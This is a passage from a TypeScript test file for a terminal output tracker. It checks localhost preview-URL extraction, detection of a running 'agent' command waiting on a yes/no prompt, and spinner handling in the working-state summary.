    expect(blocks()[0]?.output.includes("http")).toBe(false);
    expect(blocks()[0]?.previewUrl).toBe("http://127.0.0.1:8080/app?x=1");
  });

  it("marks a running block whose output ends in a question, and clears it when the block closes", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("agent");
    t.push(`${mark("C")}Edit file?\nDo you want to proceed?\n \u276f 1. Yes\n   2. No\n`);
    expect(blocks()[0]?.awaitingInput).toBe(true);
    expect(summarizeBlocks(t.snapshot()).needsInput).toBe(true);
    t.push(mark("D;0"));
    expect(blocks()[0]?.awaitingInput).toBe(false);
  });

  it("output with only a spinner gives no telemetry; working comes from the running state", () => {
    const { t, blocks } = tracker();
    t.setTypedCommand("agent");
    t.push(`${mark("C")}\u280b`);
    expect(blocks()[0]?.telemetry).toBeNull();
    expect(summarizeBlocks(t.snapshot()).working).toBe(true);
  });
});
